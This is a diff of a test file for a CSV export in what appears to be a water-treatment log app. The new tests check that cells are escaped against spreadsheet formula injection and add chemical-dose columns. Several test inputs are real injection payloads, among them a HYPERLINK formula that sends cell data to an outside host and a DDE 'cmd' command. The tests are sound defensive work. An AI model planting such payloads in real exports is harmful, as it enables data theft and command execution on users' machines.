@@ -15,6 +15,29 @@ describe('a CSV field', () => {
     expect(csvField(text, separator)).toBe(written);
   });
 
+  it.each([
+    ['=1+1', ',', "'=1+1"],
+    ['=HYPERLINK("http://x.example/?"&A1,"click")', ',', '"\'=HYPERLINK(""http://x.example/?""&A1,""click"")"'],
+    ["=cmd|' /C calc'!A0", ';', "'=cmd|' /C calc'!A0"],
+    ['+1+2', ',', "'+1+2"],
+    ['-2+3', ',', "'-2+3"],
+    ['-', ',', "'-"],
+    ['@SUM(A1:A9)', ',', "'@SUM(A1:A9)"],
+    ['\t=1+1', ',', "'\t=1+1"],
+    ['\r=1+1', ',', '"\'\r=1+1"'],
+    // A figure's own minus sign, with either decimal mark.
+    ['-0.5', ',', '-0.5'],
+    ['-12', ';', '-12'],
+    ['-1,5', ';', '-1,5'],
+    ['-1,5', ',', '"-1,5"'],
+    ['-1.5e3', ',', "'-1.5e3"],
+    // Only a leading sign starts a formula.
+    ['a=b', ',', 'a=b'],
+    [' =1', ',', ' =1'],
+  ])('%p as text, never as a formula, with %p between fields', (text, separator, written) => {
+    expect(csvField(text, separator)).toBe(written);
+  });
+
   it('ends every row with CRLF and starts the file with a byte-order mark', () => {
     expect(
       csvText(
@@ -59,12 +82,14 @@ describe('a system’s log as CSV', () => {
       'pH', 'Saturation pH', 'LSI', 'RSI', 'PSI',
       'Chloride (ppm)', 'Chloride (ppm) range', 'ORP (mV)',
       'Chemicals added', 'Bleed checked', 'Note',
+      'Chemical 1 product', 'Chemical 1 amount', 'Chemical 1 unit',
     ]); // prettier-ignore
     expect(first).toEqual([
       system.name, '2026-01-05 09:30', 'System water', 'A. Tech',
       '1000', '100', '77', '200', '8', '7.675', '0.325', '7.35', '7.88',
       '120', 'above range (high 100)', '',
       'Inhibitor 300 2.5 gal', 'yes', 'first',
+      'Inhibitor 300', '2.5', 'gal',
     ]); // prettier-ignore
     expect(second.slice(13)).toEqual([
       '80.5',
@@ -73,17 +98,73 @@ describe('a system’s log as CSV', () => {
       'Inhibitor 300 2.5 gal',
       'no',
       'Line 1\nLine 2',
+      'Inhibitor 300',
+      '2.5',
+      'gal',
     ]);
   });
 
   it('writes ";" between fields and a decimal comma where the phone writes decimals with a comma', () => {
     const csv = logCsv(system, [newer], ranges, ',');
     const [header, row] = rows(csv, ';');
-    expect(header.length).toBe(19);
+    expect(header.length).toBe(22);
     expect(row.slice(9, 13)).toEqual(['7,675', '0,325', '7,35', '7,88']);
     expect(row[13]).toBe('80,5');
     expect(row[16]).toBe('Inhibitor 300 2,5 gal');
     expect(csv).toContain('"North, ""big"" tower\nroof";2026-02-06 14:05;');
+  });
+
+  it('writes the bounds of an in/out statement and each chemical’s amount with the decimal comma too', () => {
+    const dosed = makeEntry(system, {
+      readings: [{ parameter: 'Chloride', figure: { text: '0,5', unit: 'ppm', value: 0.5 } }],
+      chemicals: [
+        { product: 'Inhibitor 300', amount: { text: '2.5', unit: 'gal', value: 2.5 } },
+        { product: 'Biocide', amount: { text: '0.75', unit: 'lbs', value: 0.75 } },
+      ],
+    });
+    const undosed = makeEntry(system, { takenAt: dosed.takenAt + 1, chemicals: [] });
+    const decimals = [makeRange(system, 'Chloride', 'ppm', 0.25, 99.5)];
+    for (const [units, amounts] of [
+      ['us', ['Inhibitor 300', '2,5', 'gal', 'Biocide', '0,75', 'lbs']],
+      ['metric', ['Inhibitor 300', '9,46353', 'L', 'Biocide', '0,340194', 'kg']],
+    ] as const) {
+      const [header, row, empty] = rows(logCsv(system, [undosed, dosed], decimals, ',', units), ';');
+      const at = header.indexOf('Chemical 1 product');
+      expect(header.slice(at)).toEqual([
+        'Chemical 1 product', 'Chemical 1 amount', 'Chemical 1 unit',
+        'Chemical 2 product', 'Chemical 2 amount', 'Chemical 2 unit',
+      ]); // prettier-ignore
+      expect(row.slice(at)).toEqual(amounts);
+      expect(empty.slice(at)).toEqual(['', '', '', '', '', '']);
+      expect(row[header.indexOf('Chloride (ppm) range')]).toBe('within range (0,25 to 99,5)');
+      // No figure keeps a point: every one is written as the region writes it.
+      expect(row.filter((cell) => /\d\.\d/.test(cell))).toEqual([]);
+    }
+  });
+
+  it('writes no cell a spreadsheet would run, and keeps the minus of a negative figure', () => {
+    const hostile = makeSystem({ name: '=HYPERLINK("http://x.example/?"&A1,"click")' });
+    const entry = makeEntry(hostile, {
+      technician: '@SUM(A1:A9)',
+      note: "=cmd|' /C calc'!A0",
+      readings: [{ parameter: '+ORP', figure: { text: '-20', unit: '-mV', value: -20 } }],
+      chemicals: [{ product: '\t=1+1', amount: { text: '1', unit: '\r=2', value: 1 } }],
+      index: { ...older.index!, results: { ...older.index!.results, lsi: -0.325 } },
+    });
+    for (const [decimal, separator] of [
+      ['.', ','],
+      [',', ';'],
+    ] as const) {
+      const [header, row] = rows(logCsv(hostile, [entry], [], decimal, 'us'), separator);
+      const cells = [...header, ...row];
+      expect(cells.filter((cell) => /^[=+\-@\t\r]/.test(cell) && !/^-\d+([.,]\d+)?$/.test(cell))).toEqual([]);
+      expect(row[0]).toBe(`'${hostile.name}`);
+      expect(row[3]).toBe("'@SUM(A1:A9)");
+      expect(row[header.indexOf('Note')]).toBe("'=cmd|' /C calc'!A0");
+      expect(row[header.indexOf('LSI')]).toBe(decimal === '.' ? '-0.325' : '-0,325');
+      expect(row[header.indexOf("'+ORP (-mV)")]).toBe('-20');
+      expect(row.slice(-3)).toEqual(["'\t=1+1", '1', "'\r=2"]);
+    }
   });
 
   it.each([
@@ -108,7 +189,7 @@ describe('a system’s log as CSV', () => {
       expect(header.slice(6, 8)).toEqual(named);
       expect(row.slice(6, 8)).toEqual(figures);
       expect(header.slice(4, 6)).toEqual(['Conductivity (µS/cm)', 'Total Alkalinity (ppm as CaCO3)']);
-      expect(row[row.length - 3]).toBe(dose);
+      expect(row[header.indexOf('Chemicals added')]).toBe(dose);
     },
   );
 
